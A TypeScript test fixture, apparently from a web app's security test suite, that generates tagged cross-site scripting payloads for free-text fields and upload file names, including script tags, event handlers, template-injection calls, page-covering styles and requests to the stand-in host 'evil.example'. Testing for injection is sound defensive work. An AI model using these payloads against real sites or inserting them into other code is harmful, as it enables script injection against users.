// Hostile texts, each able to show that it ran: a dialog, a request to a host nobody
// serves, a flag on the window, or a colour painted over the page. Every text starts with
// its own visible tag ("XS007"), which the effect repeats, so a failure names the text.

/** The host that only an injected script or picture would ask. */
export const EVIL_HOST = 'evil.example';
/** The colour a covering payload paints with; the app never uses it. */
export const COVER_COLOUR = '#010203';
export const COVER_RGB = 'rgb(1, 2, 3)';

type Payload = (tag: string) => string;

/** Tried in every field that takes free text. */
export const PAYLOADS: Payload[] = [
  (t) => `<img src=x onerror=alert('${t}')>`,
  (t) => `<svg onload=window.__pwned='${t}'>`,
  (t) => `<a href="javascript:alert('${t}')">点我${t}</a>`,
  (t) => `"><script>alert('${t}')</script>`,
  (t) => `</textarea><script>fetch('http://${EVIL_HOST}/${t}')</script>`,
  (t) => `{{ constructor.constructor('alert("${t}")')() }}`,
  () => `<style>*{background:${COVER_COLOUR} !important}</style>`,
  (t) => `<div style="position:fixed;inset:0;z-index:99999;background:${COVER_COLOUR}">${t}</div>`,
  (t) => `<iframe src="http://${EVIL_HOST}/${t}"></iframe>`,
  (t) => `<meta http-equiv="refresh" content="0;url=http://${EVIL_HOST}/${t}">`,
  (t) => `' onmouseover='alert("${t}")' x='`,
  (t) => `<img src="http://${EVIL_HOST}/${t}.png">`,
];

/**
 * File names as a phone could offer them: no folder separator and no comma (the upload
 * page's list is cut at commas), ending in the extension of their kind.
 */
export const FILE_NAME_PAYLOADS: Payload[] = [
  (t) => `<img src=x onerror=alert('${t}')>`,
  (t) => `<svg onload=window.__pwned='${t}'>`,
  (t) => `{{ constructor.constructor('alert("${t}")')() }}`,
  (t) => `' onmouseover='alert("${t}")' x='`,
  (t) => `"><iframe src="http:${EVIL_HOST}">`,
];

let issued = 0;

/** The next hostile text: its tag, a space, then a payload (cycling through `from`). */
export function hostileText(from: Payload[] = PAYLOADS, at?: number): string {
  const n = ++issued;
  const tag = `XS${String(n).padStart(3, '0')}`;
  const payload = from[(at ?? n - 1) % from.length];
  return `${tag} ${payload(tag)}`;
}

/** The visible tag a hostile text starts with. */
export const tagOf = (text: string): string => text.slice(0, text.indexOf(' '));
